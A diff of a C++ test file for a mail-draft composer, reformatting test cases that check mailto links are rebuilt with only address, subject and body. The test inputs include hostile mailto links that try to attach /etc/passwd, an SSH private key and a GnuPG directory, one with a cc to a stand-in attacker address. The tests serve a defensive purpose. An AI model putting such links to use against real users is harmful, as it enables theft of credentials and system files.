@@ -75,7 +75,8 @@ TEST(MessageComposerTest, AMailDraftFromALinkCarriesOnlyItsAddressSubjectAndBody
         {"address, subject and body",
          "mailto:seller-7712@sale.craigslist.org?subject=Baratza%20Encore&body=Is%20it%20still%20available%3F",
          MailDraft{relay, "Baratza Encore", question}},
-        {"an attachment", "mailto:seller-7712@sale.craigslist.org?attach=%2Fetc%2Fpasswd&body=Is%20it%20still%20available%3F",
+        {"an attachment",
+         "mailto:seller-7712@sale.craigslist.org?attach=%2Fetc%2Fpasswd&body=Is%20it%20still%20available%3F",
          MailDraft{relay, {}, question}},
         {"attachments in other spellings",
          "mailto:seller-7712@sale.craigslist.org?Attachment=file:///home/u/.ssh/id_rsa&ATTACH=~/.gnupg",
@@ -115,9 +116,9 @@ TEST(MessageComposerTest, AMailDraftMadeElsewhereReachesTheMailAppRebuilt)
     RecordingDesktop desktop;
     desktop.handler(QStringLiteral("mailto"));
     DesktopMessageComposer composer(std::chrono::seconds(30));
-    const std::optional<MailDraft> draft =
-        MailDraft::fromLink(QStringLiteral("mailto:seller-7712@sale.craigslist.org?attach=%2Fetc%2Fpasswd"
-                                           "&cc=%27x%40evil.example%27&subject=Baratza%20Encore&body=Still%20there%3F"));
+    const std::optional<MailDraft> draft = MailDraft::fromLink(
+        QStringLiteral("mailto:seller-7712@sale.craigslist.org?attach=%2Fetc%2Fpasswd"
+                       "&cc=%27x%40evil.example%27&subject=Baratza%20Encore&body=Still%20there%3F"));
     ASSERT_TRUE(draft);
     std::optional<std::optional<DraftApp>> result;
     composer.openMail(*draft, [&result](std::optional<DraftApp> app) { result = app; });
